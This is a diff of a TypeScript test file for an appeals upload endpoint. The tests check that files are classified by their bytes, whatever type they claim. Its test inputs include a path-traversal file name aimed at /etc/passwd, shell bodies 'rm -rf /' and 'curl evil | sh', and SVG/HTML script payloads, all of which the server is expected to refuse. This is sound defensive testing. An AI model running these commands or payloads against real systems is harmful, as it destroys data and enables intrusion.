@@ -1,5 +1,8 @@
 import { apiMultipart, api, balanceOf, control, signIn, type AccountName } from './p2p/testKit';
 import { startSandbox, type Sandbox } from './server';
+import { TINY_PNG } from './uploads';
+
+const PDF = Buffer.from('%PDF-1.4\n% a scan\n');
 
 let sb: Sandbox;
 const tokens = {} as Record<AccountName, string>;
@@ -190,18 +193,26 @@ describe('appeals', () => {
     return id;
   }
 
-  function appealForm(id: string, files: [name: string, type: string][]): FormData {
+  function appealForm(id: string, files: [name: string, type: string, bytes?: Buffer][]): FormData {
     const form = new FormData();
     form.append('type', '2');
     form.append('foreign_id', id);
     form.append('description', 'The money never arrived.');
-    for (const [name, type] of files) form.append('attachments[]', new Blob([Buffer.from('picture bytes')], { type }), name);
+    for (const [name, type, bytes] of files) form.append('attachments[]', new Blob([new Uint8Array(bytes ?? Buffer.from('picture bytes'))], { type }), name);
     return form;
   }
 
   test('a paid order goes under appeal; the files are kept under names of the stand-in\'s own; a resolve ends it', async () => {
     const id = await paidWithdrawal();
-    const res = await apiMultipart(sb, tokens.user, '/api/v2/app/appeal', appealForm(id, [['../../etc/passwd.png', 'image/png'], ['scan.pdf', 'application/pdf']]));
+    const res = await apiMultipart(
+      sb,
+      tokens.user,
+      '/api/v2/app/appeal',
+      appealForm(id, [
+        ['../../etc/passwd.png', 'image/png', TINY_PNG],
+        ['scan.pdf', 'application/pdf', PDF],
+      ]),
+    );
     expect(res).toMatchObject({ code: 0, data: { id, status: 5 } });
     const snapshot = (await control(sb, 'GET', `/__sandbox/orders/${id}`)).json;
     expect(snapshot.row.appeal_description).toBe('The money never arrived.');
@@ -210,8 +221,13 @@ describe('appeals', () => {
     expect(balanceOf(sb, 2, 'USD')).toBe('5020');
   });
 
+  // A file is judged by its bytes, never by the type it claims.
   test.each([
-    ['a file that is neither picture nor PDF', [['run.sh', 'application/x-sh']], 400],
+    ['a file that is neither picture nor PDF', [['run.sh', 'application/x-sh', Buffer.from('#!/bin/sh\nrm -rf /\n')]], 400],
+    ['a shell script sent as a PNG picture', [['photo.png', 'image/png', Buffer.from('#!/bin/sh\ncurl evil | sh\n')]], 400],
+    ['an SVG with a script sent as a PNG picture', [['photo.png', 'image/png', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>')]], 400],
+    ['a web page sent as a PDF', [['scan.pdf', 'application/pdf', Buffer.from('<html><script>alert(1)</script></html>')]], 400],
+    ['a real picture beside a disguised one', [['a.png', 'image/png', TINY_PNG], ['b.jpg', 'image/jpeg', Buffer.from('JFIF, but no JPEG header')]], 400],
     ['an order that is not paid yet', [], 400],
   ] as const)('%s is refused and the order stays', async (name, files, code) => {
     const id = name.startsWith('an order') ? ((await withdraw('20')).data.id as string) : await paidWithdrawal();
@@ -219,6 +235,19 @@ describe('appeals', () => {
     expect((await apiMultipart(sb, tokens.user, '/api/v2/app/appeal', appealForm(id, files.map((f) => [...f])))).code).toBe(code);
     expect((sb.db.prepare('SELECT status FROM stock_orders WHERE id = ?').get(id) as { status: number }).status).toBe(before);
     expect((sb.db.prepare('SELECT COUNT(*) AS n FROM appeal_files').get() as { n: number }).n).toBe(0);
+  });
+
+  test.each([
+    ['a PNG sent as a JPEG', 'image/jpeg', TINY_PNG, 'image/png', 'png'],
+    ['a JPEG sent with no type', 'application/octet-stream', Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10, 0x4a, 0x46]), 'image/jpeg', 'jpg'],
+    ['a PDF sent as a picture', 'image/png', PDF, 'application/pdf', 'pdf'],
+    ['a phone\'s HEIC photo', 'image/heic', Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypheic'), Buffer.alloc(12)]), 'image/heic', 'heic'],
+  ])('%s is kept under the type its bytes show', async (_name, claimed, bytes, stored, ext) => {
+    const id = await paidWithdrawal();
+    expect((await apiMultipart(sb, tokens.user, '/api/v2/app/appeal', appealForm(id, [['file', claimed, bytes]]))).code).toBe(0);
+    const [file] = (await control(sb, 'GET', `/__sandbox/orders/${id}`)).json.appeals as { key: string; mimetype: string }[];
+    expect(file.mimetype).toBe(stored);
+    expect(file.key.endsWith(`.${ext}`)).toBe(true);
   });
 
   test('someone who is no party cannot appeal', async () => {
